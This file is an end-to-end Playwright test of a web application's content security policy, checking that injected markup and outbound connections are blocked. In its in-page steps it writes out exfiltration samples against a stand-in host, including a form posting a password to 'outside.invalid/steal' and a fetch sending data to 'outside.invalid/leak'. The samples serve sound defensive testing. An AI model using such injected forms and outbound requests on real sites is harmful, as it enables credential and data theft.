/**
 * The page's content security policy in Chromium: the served page and its meta tag state the
 * same policy, the HTML editor's run wrapper is served under its own, the application signs in and loads under it, and what a colleague's text could
 * try if it slipped past the sanitiser is stopped by the browser: a form that posts to an outside
 * address, an outside picture, a plugin object and a base address, and the started page's
 * connections to anywhere but its own server.
 */
import type { BrowserContext, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { start_harness, watch_console, type Harness } from "./harness";
import { sign_in, wait_for_table } from "./lists.test-support";

let harness: Harness;
let context: BrowserContext;
let page: Page;
let errors: string[];

beforeAll(async () => {
  harness = await start_harness();
  context = await harness.browser.newContext({ viewport: { width: 1366, height: 768 } });
  page = await context.newPage();
  page.setDefaultTimeout(15000);
  errors = watch_console(page);
});

afterAll(async () => {
  await context?.close();
  await harness?.close();
});

describe("the content security policy", () => {
  it("is served and stated alike, lets the application run and stops outside forms, pictures and plugins", async () => {
    const response = await page.goto(harness.page_url);
    const header = response!.headers()["content-security-policy"];
    // The first is the one the page was served with; the page adds a narrower one as it starts.
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').first().getAttribute("content");
    expect(header).toBeTruthy();
    expect(meta).toBe(header);
    for (const directive of ["default-src 'self'", "img-src 'self' data: blob:", "form-action 'none'", "object-src 'none'", "base-uri 'none'"]) expect(header).toContain(directive);
    // The HTML editor's run wrapper comes without the page's policy (it would forbid the scripts
    // the wrapper runs) and states its own, which lets nothing out.
    const wrapper = await page.request.get(new URL("html-run-frame.html", harness.server_url).href);
    expect(wrapper.status()).toBe(200);
    expect(wrapper.headers()["content-security-policy"]).toBeUndefined();
    expect(await wrapper.text()).toContain("default-src 'none'; connect-src 'none'");

    await sign_in(page, harness.page_url, "demo");
    await wait_for_table(page, "users", 2);

    const violations = await page.evaluate(async () => {
      const seen: string[] = [];
      document.addEventListener("securitypolicyviolation", (event) => seen.push(event.effectiveDirective));
      const box = document.createElement("div");
      box.innerHTML =
        '<form action="https://outside.invalid/steal" method="post"><input name="pw" value="geheim"></form>' +
        '<img src="https://outside.invalid/pixel.gif"><object data="https://outside.invalid/x.swf"></object>';
      document.body.append(box);
      const base = document.createElement("base");
      base.href = "https://outside.invalid/";
      document.head.append(base);
      box.querySelector("form")!.submit();
      await new Promise((resolve) => setTimeout(resolve, 500));
      box.remove();
      base.remove();
      return [...new Set(seen)].sort();
    });
    expect(violations).toEqual(["base-uri", "form-action", "img-src", "object-src"]);

    // Once started, the page connects only to its own server and model host: the socket it
    // signed in over stays, a connection anywhere else is refused by the browser.
    const narrowed = await page.locator('meta[http-equiv="Content-Security-Policy"]').nth(1).getAttribute("content");
    expect(narrowed).toMatch(/^connect-src 'self'/);
    const outside = await page.evaluate(async () => {
      const seen: string[] = [];
      document.addEventListener("securitypolicyviolation", (event) => seen.push(`${event.effectiveDirective} ${new URL(event.blockedURI).protocol}`));
      await fetch("https://outside.invalid/leak", { method: "POST", body: "geheim" }).catch(() => null);
      try {
        new WebSocket("wss://outside.invalid/socket").close();
      } catch {
        // Some browsers refuse the socket at once; the report is what counts.
      }
      await new Promise((resolve) => setTimeout(resolve, 300));
      return [...new Set(seen)].sort();
    });
    expect(outside).toEqual(["connect-src https:", "connect-src wss:"]);
    await wait_for_table(page, "users", 2);
    // The page is still the application, not the outside address.
    expect(new URL(page.url()).origin).toBe(new URL(harness.page_url).origin);
    expect(errors.filter((line) => !/Content Security Policy|outside\.invalid|ERR_/.test(line))).toEqual([]);
  });
});
